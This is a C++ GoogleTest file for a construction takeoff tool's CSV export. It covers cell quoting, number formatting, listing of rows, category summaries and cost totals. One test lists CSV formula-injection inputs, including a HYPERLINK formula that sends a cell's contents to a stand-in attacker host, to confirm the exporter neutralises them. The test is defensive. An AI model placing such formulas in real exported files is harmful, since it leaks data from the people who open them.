#include "core/list.hpp"

#include <gtest/gtest.h>

#include <cmath>
#include <limits>
#include <map>
#include <string>
#include <vector>

namespace plenk {
namespace {

// Pages of 1024 x 1024 points; 0.125 of the width (128 points) is 16 ft, so 1/8 ft per point: binary fractions
// keep every quantity exact.
PageScale feet_scale(std::uint32_t page = 1) { return PageScale{page, {0, 0}, {0.125, 0}, 16.0, "ft"}; }
PageScale metre_scale(std::uint32_t page) { return PageScale{page, {0, 0}, {0.125, 0}, 4.0, "m"}; }

Mark mark(std::string id, std::optional<std::string> cat, double x = 0.5, double y = 0.5) {
    Mark m;
    m.id = std::move(id);
    m.category_id = std::move(cat);
    m.page = 1;
    m.x = x;
    m.y = y;
    m.w = 0.01;
    m.h = 0.01;
    return m;
}

Measurement length(std::string id, std::optional<std::string> cat, std::uint32_t page = 1, double x0 = 0.125) {
    Measurement m;
    m.id = std::move(id);
    m.category_id = std::move(cat);
    m.page = page;
    m.type = MeasurementType::Length;
    m.points = {{x0, 0.125}, {x0 + 0.25, 0.125}};  // 256 points: 32 ft
    return m;
}

Category category(std::string id, std::string name, std::optional<CategoryKind> kind) {
    Category c;
    c.id = std::move(id);
    c.name = std::move(name);
    c.color = "#4CC2FF";
    c.kind = kind;
    return c;
}

Document document(TakeoffData data, std::size_t pages = 3) {
    return Document(std::move(data), std::vector<PageSize>(pages, PageSize{1024.0, 1024.0}), "Estimator");
}

TEST(ListCsv, CellsAreQuotedOnlyWhenNeeded) {
    struct Case {
        std::string in, out;
    };
    const Case cases[] = {
        {"plain", "plain"},
        {"a,b", "\"a,b\""},
        {"say \"\"hi\"\"", "\"say \"\"\"\"hi\"\"\"\"\""},
        {"   ", "   "},
        {" lead and trail ", " lead and trail "},
        {"two\nlines", "\"two\nlines\""},
        {"cr\r", "\"cr\r\""},
        {"", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(list::csv_cell(c.in), c.out) << c.in;
    EXPECT_EQ(list::csv_line(std::vector<std::string>{"a", "b,c", ""}), "a,\"b,c\",");
}

// Texts that a spreadsheet would take for a formula are written with a leading apostrophe in every text column of
// both CSVs; the number columns (a negative cost too) stay numbers.
TEST(ListCsv, TextCellsThatLookLikeFormulasAreNeutralised) {
    struct Case {
        std::string name, cell;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A2,\"x\")", "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A2,\"\"x\"\")\""},
        {"+1+2", "'+1+2"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tcmd", "'\tcmd"},
        {"\rcmd", "\"'\rcmd\""},
        {"Door =1", "Door =1"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        TakeoffData data;
        data.categories = {category("c1", c.name, CategoryKind::Count)};
        data.categories[0].unit_cost = -2.5;
        data.page_scales = {feet_scale()};
        Mark m = mark("m1", "c1");
        m.status = MarkStatus::Confirmed;
        m.note = c.name;
        m.meta.layer = c.name;
        m.fields = std::map<std::string, std::string>{{"f1", c.name}};
        data.marks = {m};
        Measurement len = length("l1", std::nullopt);
        len.label = c.name;
        data.measurements = {len};
        data.custom_fields = {FieldDef{"f1", c.name}};
        const Document doc = document(data);
        const std::string rows = list::rows_csv(doc.data, list::rows(doc));
        EXPECT_EQ(rows,
                  "Page,Type,Subject,#,Label,Quantity,Value,Unit,Extra,Author,Date,Status,Layer,Source,Note," + c.cell +
                      "\n"
                      "1,Count," + c.cell + ",1,,1 ea,1,ea,,,,Confirmed," + c.cell + ",User," + c.cell + "," + c.cell +
                      "\n"
                      "1,Length,Length,1," + c.cell + ",32.00 ft,32,ft,,,,,,User,,\n");
        // A negative unit cost is no price: its cells stay empty.
        EXPECT_EQ(list::summary_csv(list::summary(doc)),
                  "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n" + c.cell +
                      ",Count,1,1,ea,,,,\n"
                      "Ungrouped,Length,1,32,ft,,,,\n");
        SummaryLine negative;
        negative.name = c.name;
        negative.unit = "ea";
        negative.unit_cost = -2.5;
        negative.cost = -2.5;
        EXPECT_EQ(list::summary_csv(std::vector<SummaryLine>{negative}),
                  "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n" + c.cell + ",Count,0,0,ea,,-2.50,-2.50,\n");
    }
    EXPECT_EQ(list::csv_text("-"), "'-");
    EXPECT_EQ(list::csv_text("12"), "12");
}

// A unit cost of -0.0 (as another writer may store it) is a price of nothing: its cell and its line's cost read 0.00,
// as does a cost less than half a cent below zero; a negative cost keeps its sign.
TEST(ListCsv, ACostThatShowsAsZeroHasNoSign) {
    TakeoffData data;
    data.categories = {category("c1", "Doors", CategoryKind::Count)};
    data.categories[0].unit_cost = -0.0;
    data.marks = {mark("m1", "c1")};
    EXPECT_EQ(list::summary_csv(list::summary(document(data))),
              "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\nDoors,Count,1,1,ea,,0.00,0.00,\n");
    EXPECT_EQ(list::cost_text(-0.0), "0.00");
    EXPECT_EQ(list::cost_text(-0.004), "0.00");
    EXPECT_EQ(list::cost_text(-0.01), "-0.01");
}

TEST(ListCsv, NumbersInShortestDecimalFormWithoutExponent) {
    struct Case {
        double v;
        const char* text;
    };
    const Case cases[] = {{1, "1"},           {12.5, "12.5"},  {0.1, "0.1"},
                          {1e-7, "0.0000001"}, {1e21, "1000000000000000000000"},
                          {-3.25, "-3.25"},    {30.000000000000004, "30.000000000000004"}};
    for (const auto& c : cases) EXPECT_EQ(list::shortest_decimal(c.v), c.text) << c.text;
}

TEST(ListRows, EmptyTakeoffGivesHeaderOnlyAndCategoryLines) {
    TakeoffData data;
    data.categories = {category("c1", "Doors", CategoryKind::Count), category("c2", "Walls", CategoryKind::Length)};
    const Document doc = document(data);
    const auto rows = list::rows(doc);
    EXPECT_TRUE(rows.empty());
    EXPECT_EQ(list::rows_csv(doc.data, rows),
              "Page,Type,Subject,#,Label,Quantity,Value,Unit,Extra,Author,Date,Status,Layer,Source,Note\n");
    const auto lines = list::summary(doc);
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0].quantity_text, "0 ea");
    EXPECT_EQ(lines[1].unit, "");
    EXPECT_EQ(lines[1].quantity_text, "—");
    EXPECT_EQ(list::summary_csv(lines),
              "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n"
              "Doors,Count,0,0,ea,,,,\n"
              "Walls,Length,0,0,,,,,\n");
}

TEST(ListRows, EveryKindOfItemWrittenOut) {
    TakeoffData data;
    data.categories = {category("c1", "Doors", CategoryKind::Count), category("c2", "Walls", CategoryKind::Length)};
    data.categories[1].hidden = true;
    data.custom_fields = {{"f1", "Cost code"}, {"f2", "Room, floor"}};
    data.page_scales = {feet_scale()};

    Mark door_b = mark("m_b", "c1", 0.2, 0.11);
    door_b.source = Source::Ai;
    door_b.fields = FieldValues{{"f2", "101, 1st"}};
    door_b.meta.created_at = 1'700'000'000'000;
    door_b.meta.modified_at = 1'700'000'000'500;
    Mark door_a = mark("m_a", "c1", 0.8, 0.10);
    door_a.status = MarkStatus::Confirmed;
    door_a.meta.review = "Accepted";
    door_a.meta.author = "Kim";
    door_a.meta.layer = "Review";
    door_a.note = "check \"swing\"";
    Mark loose = mark("m_c", std::nullopt);
    loose.status = MarkStatus::Confirmed;

    Measurement wall = length("ms_w", "c2");
    wall.label = "North";
    wall.fields = FieldValues{{"f1", "09 21"}};
    wall.meta.locked = true;
    Measurement loop = length("ms_p", std::nullopt);
    loop.closed = true;
    loop.points.push_back({0.375, 0.25});
    loop.points.push_back({0.125, 0.25});  // 256 + 128 + 256 + 128 points: 96 ft
    loop.source = Source::Ai;
    loop.color = "#FF0000";
    Measurement floor;
    floor.id = "ms_a";
    floor.page = 1;
    floor.type = MeasurementType::Area;
    floor.points = {{0.125, 0.5}, {0.25, 0.5}, {0.25, 0.625}, {0.125, 0.625}};  // 16 ft x 16 ft
    floor.depth = 0.5;
    Measurement unscaled = length("ms_u", std::nullopt, 2);
    Measurement angle;
    angle.id = "ms_g";
    angle.page = 2;
    angle.type = MeasurementType::Angle;
    angle.points = {{0.2, 0.2}, {0.1, 0.2}, {0.1, 0.1}};
    Measurement probe = length("probe_1", std::nullopt, 3);
    data.marks = {door_b, door_a, loose};
    data.measurements = {wall, loop, floor, unscaled, angle, probe};

    Annotation note;
    note.id = "an_1";
    note.page = 2;
    note.kind = AnnotationKind::Text;
    note.points = {{0.1, 0.1}, {0.2, 0.2}};
    note.text = "See detail 4";
    Annotation pen;
    pen.id = "an_2";
    pen.page = 1;
    pen.kind = AnnotationKind::Ink;
    pen.points = {{0.1, 0.1}, {0.2, 0.2}};
    pen.subject = "Sketch";
    pen.source = Source::Ai;
    pen.meta.review = "Rejected";
    data.annotations = {note, pen};

    const Document doc = document(data);
    const auto rows = list::rows(doc);
    ASSERT_EQ(rows.size(), 10u);  // the probe is not listed

    EXPECT_EQ(rows[0].item, (ItemRef{ItemRef::Mark, "m_b"}));
    EXPECT_EQ(rows[0].number, 1u);  // left of m_a in the same row
    EXPECT_EQ(rows[1].number, 2u);
    EXPECT_EQ(rows[2].number, 1u);
    EXPECT_EQ(rows[2].subject, "Count");
    EXPECT_EQ(rows[2].color, "#22D3EE");
    EXPECT_EQ(rows[0].color, "#4CC2FF");
    EXPECT_EQ(rows[0].modified, 1'700'000'000'500);
    EXPECT_EQ(rows[3].kind.tag, RowKind::Length);
    EXPECT_TRUE(rows[3].hidden);
    EXPECT_TRUE(rows[3].locked);
    EXPECT_EQ(rows[3].value, 32.0);
    EXPECT_EQ(rows[4].kind.tag, RowKind::Perimeter);
    EXPECT_EQ(rows[4].color, "#FF0000");
    EXPECT_EQ(rows[8].kind, (RowKind{RowKind::Annotation, AnnotationKind::Text}));
    EXPECT_FALSE(rows[8].number);
    EXPECT_EQ(debug_name(rows[8].kind), "Annotation");

    EXPECT_EQ(list::rows_csv(doc.data, rows),
              "Page,Type,Subject,#,Label,Quantity,Value,Unit,Extra,Author,Date,Status,Layer,Source,Note,Cost code,"
              "\"Room, floor\"\n"
              "1,Count,Doors,1,,1 ea,1,ea,,AI,2023-11-14,Pending,,AI,,,\"101, 1st\"\n"
              "1,Count,Doors,2,,1 ea,1,ea,,Kim,,Accepted,Review,User,\"check \"\"swing\"\"\",,\n"
              "1,Count,Count,1,,1 ea,1,ea,,,,Confirmed,,User,,,\n"
              "1,Length,Walls,1,North,32.00 ft,32,ft,,,,,,User,,09 21,\n"
              "1,Perimeter,Perimeter,1,,96.00 ft,96,ft,,AI,,,,AI,,,\n"
              "1,Area,Area,2,,256.00 ft²,256,ft²,P 64.00 ft · V 128.00 ft³,,,,,User,,,\n"
              "2,Length,Length,4,,no scale,,,,,,,,User,,,\n"
              "2,Angle,Angle,3,,90.0°,90,°,,,,,,User,,,\n"
              "2,Text Box,Text Box,,See detail 4,,,,,,,,,User,,,\n"
              "1,Pen,Sketch,,,,,,,AI,,Rejected,,AI,,,\n");
}

TEST(ListSummary, LinesPerCategoryWithNotesCostsAndVolumes) {
    TakeoffData data;
    data.categories = {category("c1", "Doors", std::nullopt), category("c2", "Walls", CategoryKind::Length),
                       category("c3", "Slab", CategoryKind::Area), category("c4", "Trim", CategoryKind::Length),
                       category("c5", "Curb", CategoryKind::Length)};
    data.categories[0].unit_cost = 12.5;
    data.categories[1].unit_cost = 2.0;
    data.page_scales = {feet_scale(1), metre_scale(2)};
    for (int i = 0; i < 1234; ++i) {
        Mark m = mark("m" + std::to_string(i), "c1", 0.001 * (i % 900), 0.1);
        if (i % 2) m.status = MarkStatus::Confirmed;
        data.marks.push_back(m);
    }
    // Walls: 32 ft + 32 ft, plus 8 m on page 2 (mixed units: not added).
    data.measurements = {length("w1", "c2"), length("w2", "c2", 1, 0.5), length("w3", "c2", 2)};
    // Trim: mixed units and one unscaled (page 3 has no scale): the unscaled count wins the note.
    data.measurements.push_back(length("t1", "c4", 1));
    data.measurements.push_back(length("t2", "c4", 2));
    data.measurements.push_back(length("t3", "c4", 3));
    Measurement slab;
    slab.id = "s1";
    slab.page = 1;
    slab.type = MeasurementType::Area;
    slab.category_id = "c3";
    slab.points = {{0.125, 0.5}, {0.25, 0.5}, {0.25, 0.625}, {0.125, 0.625}};
    slab.depth = 0.5;
    Measurement slab_flat = slab;
    slab_flat.id = "s2";
    slab_flat.depth.reset();
    data.measurements.push_back(slab);
    data.measurements.push_back(slab_flat);

    const auto lines = list::summary(document(data));
    ASSERT_EQ(lines.size(), 5u);
    EXPECT_EQ(lines[0].count, 1234u);
    EXPECT_EQ(lines[0].pending, 617u);
    EXPECT_EQ(lines[0].quantity_text, "1,234 ea");
    EXPECT_EQ(lines[1].note, "mixed units");
    EXPECT_EQ(lines[1].quantity, 64.0);
    EXPECT_EQ(lines[1].count, 3u);
    EXPECT_EQ(lines[3].note, "1 not scaled");
    EXPECT_EQ(lines[2].volume, 128.0);
    EXPECT_EQ(lines[2].unit, "ft²");
    EXPECT_FALSE(lines[4].volume);
    EXPECT_EQ(list::summary_csv(lines),
              "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n"
              "Doors,Count,1234,1234,ea,,12.50,15425.00,\n"
              "Walls,Length,3,64,ft,,2.00,128.00,mixed units\n"
              "Slab,Area,2,512,ft²,128,,,\n"
              "Trim,Length,3,32,ft,,,,1 not scaled\n"
              "Curb,Length,0,0,,,,,\n");
}

// Calibration points snapped onto the drawing's lines carry a trace of noise: each length falls a few ten-millionths
// short, and each line's cost a fraction of a cent short of the round figure it shows. The total is the sum of the
// figures shown, not the rounded sum of the costs.
TEST(ListSummary, TheTotalCostIsTheSumOfTheLineCostsAsShown) {
    TakeoffData data;
    data.page_scales = {PageScale{1, {0, 0.5}, {0.5 + 1.5e-7, 0.5}, 32.0, "ft"}};
    const std::vector<std::pair<double, std::string>> lines_shown = {
        {9450, "9450.00"}, {13135, "13135.00"}, {1870, "1870.00"}, {2520, "2520.00"}};
    for (std::size_t i = 0; i < lines_shown.size(); ++i) {
        const std::string id = "c" + std::to_string(i);
        data.categories.push_back(category(id, "Run " + id, CategoryKind::Length));
        data.categories.back().unit_cost = lines_shown[i].first / 32;  // per foot of a 32 ft run
        Measurement run = length("l" + id, id);
        run.points = {{0, 0.25}, {0.5, 0.25}};
        data.measurements.push_back(run);
    }
    const auto lines = list::summary(document(data));
    ASSERT_EQ(lines.size(), lines_shown.size());
    double unrounded = 0;
    for (std::size_t i = 0; i < lines.size(); ++i) {
        ASSERT_TRUE(lines[i].cost);
        EXPECT_LT(*lines[i].cost, lines_shown[i].first);
        EXPECT_EQ(list::cost_text(*lines[i].cost), lines_shown[i].second);
        unrounded += *lines[i].cost;
    }
    EXPECT_EQ(list::cost_text(unrounded), "26974.99");
    ASSERT_TRUE(list::total_cost(lines));
    EXPECT_EQ(list::cost_text(*list::total_cost(lines)), "26975.00");

    // Halves of a cent go as each line shows them; lines without a cost add nothing; none with a cost, no total.
    auto priced = [](std::vector<std::optional<double>> costs) {
        std::vector<SummaryLine> out(costs.size());
        for (std::size_t i = 0; i < costs.size(); ++i) out[i].cost = costs[i];
        return out;
    };
    const auto halves = priced({0.125, 0.125, std::nullopt, 1.005, -0.004});
    std::int64_t cents = 0;
    for (const auto& l : halves) {
        if (!l.cost) continue;
        const std::string shown = list::cost_text(*l.cost);
        const std::int64_t c = std::llround(std::stod(shown) * 100);
        cents += c;
    }
    EXPECT_EQ(list::cost_text(*list::total_cost(halves)), list::cost_text(static_cast<double>(cents) / 100));
    EXPECT_FALSE(list::total_cost(priced({std::nullopt, std::nullopt})));
    EXPECT_FALSE(list::total_cost({}));
    EXPECT_EQ(list::cost_text(*list::total_cost(priced({1e300, 1e300}))), list::cost_text(2e300));
}

// A unit cost is a price only within the item's cost field's range, 0 to 1e9: outside it (negative, huge, not a
// number) the line has neither unit cost nor cost, whether the takeoff was repaired on reading or another program's
// value was taken in since, and the total is the sum of the priced lines alone: a negative figure is never added,
// and never as a positive one.
TEST(ListSummary, AUnitCostOutsideItsRangeIsNoPriceAndAddsNothingToTheTotal) {
    struct Case {
        double unit_cost;
        std::string cells;  // the Unit cost and Cost cells of the item's line (2 marks)
        std::string total;  // with the other line's 100.00
    };
    const double inf = std::numeric_limits<double>::infinity();
    const Case cases[] = {
        {-5, ",", "100.00"},
        {-0.01, ",", "100.00"},
        {-1e9, ",", "100.00"},
        {1e308, ",", "100.00"},
        {1e9 + 1, ",", "100.00"},
        {inf, ",", "100.00"},
        {-inf, ",", "100.00"},
        {std::nan(""), ",", "100.00"},
        {0, "0.00,0.00", "100.00"},
        {7.5, "7.50,15.00", "115.00"},
        {1e9, "1000000000.00,2000000000.00", "2000000100.00"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.unit_cost);
        TakeoffData data;
        data.categories = {category("c1", "Doors", CategoryKind::Count), category("c2", "Vents", CategoryKind::Count)};
        data.categories[0].unit_cost = 50;
        data.categories[1].unit_cost = c.unit_cost;
        data.marks = {mark("m1", "c1", 0.1), mark("m2", "c1", 0.2), mark("m3", "c2", 0.3), mark("m4", "c2", 0.4)};
        const std::string expected = "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n"
                                     "Doors,Count,2,2,ea,,50.00,100.00,\n"
                                     "Vents,Count,2,2,ea,," + c.cells + ",\n";
        // Read from a file (repaired), and taken in as another program wrote it.
        Document read = document(data);
        Document taken = document(TakeoffData{});
        taken.take_in(data);
        for (const Document* doc : {&read, &taken}) {
            const auto lines = list::summary(*doc);
            ASSERT_EQ(lines.size(), 2u);
            EXPECT_EQ(lines[1].unit_cost.has_value(), lines[1].cost.has_value());
            EXPECT_EQ(list::summary_csv(lines), expected);
            ASSERT_TRUE(list::total_cost(lines));
            EXPECT_EQ(list::cost_text(*list::total_cost(lines)), c.total);
        }
    }
    // The total of lines as they stand, a negative one among them (a credit), is their sum, to the cent.
    std::vector<SummaryLine> lines(3);
    lines[0].cost = 200.0;
    lines[1].cost = -10.0;
    lines[2].cost = -0.25;
    EXPECT_EQ(list::cost_text(*list::total_cost(lines)), "189.75");
    lines[0].cost = 1e14;  // beyond whole cents
    EXPECT_EQ(list::cost_text(*list::total_cost(lines)), list::cost_text(1e14 - 10.25));
}

TEST(ListSummary, UngroupedMarksAndMeasurementsAreBothKept) {
    TakeoffData data;
    data.page_scales = {feet_scale()};
    data.marks = {mark("m1", std::nullopt), mark("m2", std::nullopt, 0.6)};
    data.marks[1].status = MarkStatus::Confirmed;
    data.measurements = {length("ms1", std::nullopt), length("ms2", std::nullopt, 3),
                         length("probe_x", std::nullopt)};
    const auto lines = list::summary(document(data));
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0].name, "Ungrouped");
    EXPECT_EQ(lines[0].kind, CategoryKind::Count);
    EXPECT_EQ(lines[0].count, 2u);
    EXPECT_EQ(lines[0].pending, 1u);
    EXPECT_EQ(lines[1].name, "Ungrouped");
    EXPECT_EQ(lines[1].kind, CategoryKind::Length);
    EXPECT_EQ(lines[1].count, 2u);  // the agent's probe is left out
    EXPECT_EQ(lines[1].pending, 0u);
    EXPECT_EQ(lines[1].color, "#22D3EE");
    EXPECT_FALSE(lines[1].category_id);
    EXPECT_EQ(list::summary_csv(lines),
              "Item,Type,Count,Quantity,Unit,Volume,Unit cost,Cost,Note\n"
              "Ungrouped,Count,2,2,ea,,,,\n"
              "Ungrouped,Length,2,32,ft,,,,1 not scaled\n");

    // Only measurements: one Ungrouped length line; only probes: no line at all.
    data.marks.clear();
    EXPECT_EQ(list::summary(document(data)).size(), 1u);
    data.measurements = {length("probe_y", std::nullopt)};
    EXPECT_TRUE(list::summary(document(data)).empty());
}

}  // namespace
}  // namespace plenk
